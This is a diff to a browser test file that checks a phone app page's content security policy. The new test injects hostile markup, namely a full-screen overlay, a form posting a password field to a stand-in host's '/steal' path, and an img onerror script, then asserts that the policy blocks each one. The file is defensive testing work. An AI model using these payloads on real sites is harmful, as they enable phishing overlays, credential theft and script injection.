@@ -77,7 +77,8 @@ describe('sanitised server HTML', () => {
     expect(seen).toMatchObject({ ran: undefined, cordova: 'undefined', chcp: 'undefined', fixed: 0, rowShown: true, bold: '700', colour: 'rgb(255, 0, 0)' })
     expect(seen.tags).toEqual(['b', 'div', 'img', 'p', 'span'])
     expect(seen.attributes).toEqual(['src', 'style'])
-    expect(seen.styles).toEqual(['color: red; font-weight: bold', 'color: red'])
+    // Put on through the style object, which the page's policy allows.
+    expect(seen.styles).toEqual(['color: red; font-weight: bold;', 'color: red;'])
     // Paths are read from the plant, the other hosts' pictures are gone.
     expect(seen.pictures).toEqual([
       { src: `${plant}/missing.png`, shown: false },
@@ -98,6 +99,51 @@ describe('sanitised server HTML', () => {
     })
     expect(raw).toBe('object')
     expect(phone.errors).toEqual([])
+    await phone.close()
+  })
+})
+
+describe('the page’s content security policy', () => {
+  it('stands behind the helper: markup put in as it came covers nothing, styles nothing, posts nothing and runs nothing', async () => {
+    const phone = await openPhone(browser)
+    const { page } = phone
+    const outside: string[] = []
+    await phone.context.route(
+      (url) => url.hostname === 'outside.example',
+      (route) => {
+        outside.push(route.request().url())
+        return route.abort()
+      },
+    )
+    await phone.open('/creditcode')
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    expect(policy).toMatch(/script-src 'self' 'sha256-[^']+'(;|$)/)
+    expect(policy).toContain("object-src 'none'")
+    expect(policy).toContain("form-action 'none'")
+    expect(policy).not.toContain('unsafe')
+    const seen = await page.evaluate(async (outsideHost) => {
+      const violations: string[] = []
+      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective))
+      const host = document.createElement('div')
+      host.innerHTML = [
+        '<div class="layer" style="position: fixed; inset: 0; z-index: 9999">遮罩</div>',
+        '<style>.probe { color: rgb(255, 0, 0) }</style><p class="probe">行</p>',
+        `<form action="${outsideHost}/steal" method="post"><input name="password" value="x"><button>确定</button></form>`,
+        '<img src="x" onerror="window.__ran = 1">',
+      ].join('')
+      document.body.append(host)
+      host.querySelector('button')!.click()
+      await new Promise((done) => setTimeout(done, 300))
+      return {
+        position: getComputedStyle(host.querySelector('.layer')!).position,
+        colour: getComputedStyle(host.querySelector('.probe')!).color,
+        ran: (window as unknown as Record<string, unknown>).__ran,
+        violations: [...new Set(violations)].sort(),
+      }
+    }, OUTSIDE)
+    expect(seen).toEqual({ position: 'static', colour: 'rgb(0, 0, 0)', ran: undefined, violations: ['form-action', 'script-src-attr', 'style-src-attr', 'style-src-elem'] })
+    expect(outside).toEqual([])
+    expect(await page.evaluate(() => location.hash)).toContain('/creditcode')
     await phone.close()
   })
 })
